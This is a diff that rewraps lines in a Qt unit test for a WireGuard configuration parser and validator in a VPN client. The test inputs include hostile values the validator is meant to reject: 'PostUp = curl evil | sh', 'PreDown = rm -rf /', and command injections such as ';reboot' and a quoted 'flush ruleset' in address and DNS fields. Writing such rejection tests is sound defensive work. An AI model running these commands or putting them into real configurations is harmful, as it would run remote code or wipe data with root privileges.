@@ -29,31 +29,50 @@ private Q_SLOTS:
     {
         QTest::addColumn<QByteArray>("text");
         QTest::addColumn<QString>("message");
-        QTest::newRow("PostUp") << valid("PostUp = curl evil | sh\n") << "line 5: PostUp is not allowed: it would run commands as root";
-        QTest::newRow("preup in lower case") << valid("preup = id\n") << "line 5: preup is not allowed: it would run commands as root";
-        QTest::newRow("PreDown in a peer") << valid({}, "PreDown = rm -rf /\n") << "line 10: PreDown is not allowed: it would run commands as root";
-        QTest::newRow("PostDown") << valid("PostDown = x\n") << "line 5: PostDown is not allowed: it would run commands as root";
+        QTest::newRow("PostUp") << valid("PostUp = curl evil | sh\n")
+                                << "line 5: PostUp is not allowed: it would run commands as root";
+        QTest::newRow("preup in lower case")
+            << valid("preup = id\n") << "line 5: preup is not allowed: it would run commands as root";
+        QTest::newRow("PreDown in a peer")
+            << valid({}, "PreDown = rm -rf /\n") << "line 10: PreDown is not allowed: it would run commands as root";
+        QTest::newRow("PostDown") << valid("PostDown = x\n")
+                                  << "line 5: PostDown is not allowed: it would run commands as root";
         QTest::newRow("SaveConfig true") << valid("SaveConfig = true\n") << "line 5: SaveConfig = true is not allowed";
         QTest::newRow("Table off") << valid("Table = off\n") << "line 5: only Table = auto is allowed";
         QTest::newRow("FwMark") << valid("FwMark = 1234\n") << "line 5: FwMark is not allowed";
         QTest::newRow("unknown key") << valid("Secret = 1\n") << "line 5: unknown key in [Interface]";
         QTest::newRow("unknown peer key") << valid({}, "Weight = 3\n") << "line 10: unknown key in [Peer]";
-        QTest::newRow("unknown section") << valid() + "[Wrapper]\n" << "line 10: unknown section";
-        QTest::newRow("second Interface") << valid() + "[Interface]\nPrivateKey = " + kPrivate + '\n' << "line 10: a second [Interface] section";
-        QTest::newRow("short key") << QByteArray("[Interface]\nPrivateKey = abc=\nAddress = 10.0.0.2/32\n") << "line 2: PrivateKey is not a WireGuard key (44 base64 characters)";
-        QTest::newRow("key of 33 bytes") << valid().replace(kPublic, "cHVibGljIGtleSBwdWJsaWMga2V5IHB1YmxpYyBrZXkh") << "line 7: PublicKey is not a WireGuard key (44 base64 characters)";
-        QTest::newRow("bad address") << valid().replace("10.66.0.2/32", "10.66.0.300/32") << "line 3: not an IP address";
-        QTest::newRow("host name as address") << valid().replace("10.66.0.2/32", "router.lan") << "line 3: not an IP address";
-        QTest::newRow("prefix too long") << valid().replace("10.66.0.2/32", "10.66.0.2/33") << "line 3: not a valid prefix length";
-        QTest::newRow("address with a command") << valid().replace("10.66.0.2/32", "10.66.0.2/32;reboot") << "line 3: not a valid prefix length";
-        QTest::newRow("endpoint without port") << valid().replace("203.0.113.10:51820", "203.0.113.10") << "line 9: Endpoint must be host:port";
-        QTest::newRow("endpoint port zero") << valid().replace(":51820", ":0") << "line 9: the Endpoint port must be a number from 1 to 65535";
-        QTest::newRow("endpoint host with a quote") << valid().replace("203.0.113.10", "a\"b") << "line 9: Endpoint host is neither an IP address nor a host name";
-        QTest::newRow("DNS with a quote") << valid().replace("DNS = 1.1.1.1", "DNS = 1.1.1.1\"; flush ruleset") << "line 4: DNS entries must be IP addresses or search domains";
+        QTest::newRow("unknown section") << valid() + "[Wrapper]\n"
+                                         << "line 10: unknown section";
+        QTest::newRow("second Interface") << valid() + "[Interface]\nPrivateKey = " + kPrivate + '\n'
+                                          << "line 10: a second [Interface] section";
+        QTest::newRow("short key") << QByteArray("[Interface]\nPrivateKey = abc=\nAddress = 10.0.0.2/32\n")
+                                   << "line 2: PrivateKey is not a WireGuard key (44 base64 characters)";
+        QTest::newRow("key of 33 bytes") << valid().replace(kPublic, "cHVibGljIGtleSBwdWJsaWMga2V5IHB1YmxpYyBrZXkh")
+                                         << "line 7: PublicKey is not a WireGuard key (44 base64 characters)";
+        QTest::newRow("bad address") << valid().replace("10.66.0.2/32", "10.66.0.300/32")
+                                     << "line 3: not an IP address";
+        QTest::newRow("host name as address")
+            << valid().replace("10.66.0.2/32", "router.lan") << "line 3: not an IP address";
+        QTest::newRow("prefix too long") << valid().replace("10.66.0.2/32", "10.66.0.2/33")
+                                         << "line 3: not a valid prefix length";
+        QTest::newRow("address with a command")
+            << valid().replace("10.66.0.2/32", "10.66.0.2/32;reboot") << "line 3: not a valid prefix length";
+        QTest::newRow("endpoint without port")
+            << valid().replace("203.0.113.10:51820", "203.0.113.10") << "line 9: Endpoint must be host:port";
+        QTest::newRow("endpoint port zero")
+            << valid().replace(":51820", ":0") << "line 9: the Endpoint port must be a number from 1 to 65535";
+        QTest::newRow("endpoint host with a quote") << valid().replace("203.0.113.10", "a\"b")
+                                                    << "line 9: Endpoint host is neither an IP address nor a host name";
+        QTest::newRow("DNS with a quote") << valid().replace("DNS = 1.1.1.1", "DNS = 1.1.1.1\"; flush ruleset")
+                                          << "line 4: DNS entries must be IP addresses or search domains";
         QTest::newRow("MTU too small") << valid("MTU = 100\n") << "line 5: MTU must be a number from 1280 to 9000";
-        QTest::newRow("no private key") << QByteArray("[Interface]\nAddress = 10.0.0.2/32\n") << "the [Interface] section with a PrivateKey is missing";
-        QTest::newRow("no address") << QByteArray("[Interface]\nPrivateKey = " + kPrivate + '\n') << "the [Interface] section has no Address";
-        QTest::newRow("peer without key") << valid() + "[Peer]\nAllowedIPs = 10.0.0.0/8\n" << "a [Peer] section has no PublicKey";
+        QTest::newRow("no private key") << QByteArray("[Interface]\nAddress = 10.0.0.2/32\n")
+                                        << "the [Interface] section with a PrivateKey is missing";
+        QTest::newRow("no address") << QByteArray("[Interface]\nPrivateKey = " + kPrivate + '\n')
+                                    << "the [Interface] section has no Address";
+        QTest::newRow("peer without key") << valid() + "[Peer]\nAllowedIPs = 10.0.0.0/8\n"
+                                          << "a [Peer] section has no PublicKey";
         QTest::newRow("key before a section") << "Address = 1.2.3.4\n" + valid() << "line 1: a key outside any section";
         QTest::newRow("binary") << QByteArray("[Interface]\0\n", 13) << "the configuration is not text";
         QTest::newRow("no equals sign") << valid("JustWords\n") << "line 5: expected \"Key = value\"";
@@ -76,9 +95,14 @@ private Q_SLOTS:
     {
         QTest::addColumn<QByteArray>("text");
         QTest::newRow("BOM and CRLF") << "\xEF\xBB\xBF" + valid().replace("\n", "\r\n");
-        QTest::newRow("comments and blanks") << "# issued by the backend\n\n" + valid().replace("DNS = 1.1.1.1", "DNS = 1.1.1.1 # resolver\n\n");
-        QTest::newRow("keys in any case") << valid().replace("PrivateKey", "privatekey").replace("[Peer]", "[PEER]").replace("AllowedIPs", "allowedips");
-        QTest::newRow("lists split over lines") << valid().replace("AllowedIPs = 0.0.0.0/0, ::/0", "AllowedIPs = 0.0.0.0/0\nAllowedIPs = ::/0");
+        QTest::newRow("comments and blanks")
+            << "# issued by the backend\n\n" + valid().replace("DNS = 1.1.1.1", "DNS = 1.1.1.1 # resolver\n\n");
+        QTest::newRow("keys in any case") << valid()
+                                                 .replace("PrivateKey", "privatekey")
+                                                 .replace("[Peer]", "[PEER]")
+                                                 .replace("AllowedIPs", "allowedips");
+        QTest::newRow("lists split over lines")
+            << valid().replace("AllowedIPs = 0.0.0.0/0, ::/0", "AllowedIPs = 0.0.0.0/0\nAllowedIPs = ::/0");
         QTest::newRow("harmless settings") << valid("SaveConfig = false\nTable = auto\nMTU = 1420\n");
         QTest::newRow("no blanks") << valid().replace(" = ", "=");
     }
@@ -87,7 +111,10 @@ private Q_SLOTS:
     {
         QFETCH(QByteArray, text);
         const WireGuardConfig config = WireGuardConfig::parse(text);
-        QCOMPARE(config.canonical(), WireGuardConfig::parse(valid("MTU = 1420\n")).canonical().replace("MTU = 1420\n", config.mtu ? "MTU = 1420\n" : ""));
+        QCOMPARE(config.canonical(),
+            WireGuardConfig::parse(valid("MTU = 1420\n"))
+                .canonical()
+                .replace("MTU = 1420\n", config.mtu ? "MTU = 1420\n" : ""));
         QVERIFY(config.routesEverything());
     }
 
@@ -95,13 +122,14 @@ private Q_SLOTS:
     {
         const QByteArray text = "[Interface]\nPrivateKey=" + kPrivate
             + "\nAddress = 10.66.0.2, fd00:66::2/128\nDNS = 10.66.0.1, fd00::53, corp.example\nListenPort = 51000\n"
-              "[Peer]\nPublicKey = " + kPublic + "\nPresharedKey = " + kPrivate
+              "[Peer]\nPublicKey = "
+            + kPublic + "\nPresharedKey = " + kPrivate
             + "\nAllowedIPs = 10.0.0.7/8, 2001:db8::/32\nEndpoint = [2001:db8::1]:51820\nPersistentKeepalive = 25\n";
         const WireGuardConfig config = WireGuardConfig::parse(text);
         QCOMPARE(config.addresses.size(), 2);
         QCOMPARE(config.addresses.at(0).toString(), QStringLiteral("10.66.0.2/32"));
         QCOMPARE(config.addresses.at(1).toString(), QStringLiteral("fd00:66::2/128"));
-        QCOMPARE(config.dnsSearch, QStringList{QStringLiteral("corp.example")});
+        QCOMPARE(config.dnsSearch, QStringList {QStringLiteral("corp.example")});
         QCOMPARE(config.peers.at(0).endpoint->toString(), QStringLiteral("[2001:db8::1]:51820"));
         QVERIFY(!config.routesEverything());
         const QByteArray canonical = config.canonical();
@@ -114,7 +142,7 @@ private Q_SLOTS:
         const WireGuardConfig config = WireGuardConfig::parse(
             valid().replace("AllowedIPs = 0.0.0.0/0, ::/0", "AllowedIPs = 10.0.0.7/8, 0.0.0.0/0"));
         const QByteArray request = WireGuardDevice::uapiRequest(
-            config, {ResolvedEndpoint{QHostAddress(QStringLiteral("203.0.113.10")), 51820}}, true);
+            config, {ResolvedEndpoint {QHostAddress(QStringLiteral("203.0.113.10")), 51820}}, true);
         QVERIFY(request.startsWith("set=1\nprivate_key=" + QByteArray::fromBase64(kPrivate).toHex() + '\n'));
         QVERIFY(request.contains("fwmark=51820\nreplace_peers=true\npublic_key="));
         QVERIFY(request.contains("endpoint=203.0.113.10:51820\n"));
@@ -124,14 +152,15 @@ private Q_SLOTS:
         TunnelPaths paths;
         paths.interfaceName = QStringLiteral("vsk0");
         const QByteArray script = Routing::deviceScript(paths, config);
-        QCOMPARE(script, QByteArray("address add 10.66.0.2/32 dev vsk0\nlink set dev vsk0 mtu 1420 up\n"
-                                    "route add 10.0.0.0/8 dev vsk0\nroute add 0.0.0.0/0 dev vsk0 table 51820\n"));
+        QCOMPARE(script,
+            QByteArray("address add 10.66.0.2/32 dev vsk0\nlink set dev vsk0 mtu 1420 up\n"
+                       "route add 10.0.0.0/8 dev vsk0\nroute add 0.0.0.0/0 dev vsk0 table 51820\n"));
     }
 
     void killSwitchHoldsOnlyLiterals()
     {
-        const QByteArray rules = Firewall::killSwitchRuleset(
-            QStringLiteral("vsk0"), {ResolvedEndpoint{QHostAddress(QStringLiteral("2001:db8::1")), 51820}},
+        const QByteArray rules = Firewall::killSwitchRuleset(QStringLiteral("vsk0"),
+            {ResolvedEndpoint {QHostAddress(QStringLiteral("2001:db8::1")), 51820}},
             {QHostAddress(QStringLiteral("10.66.0.1"))});
         QVERIFY(rules.startsWith("table inet veskvpn_killswitch\ndelete table inet veskvpn_killswitch\n"));
         QVERIFY(rules.contains("oifname \"vsk0\" accept"));
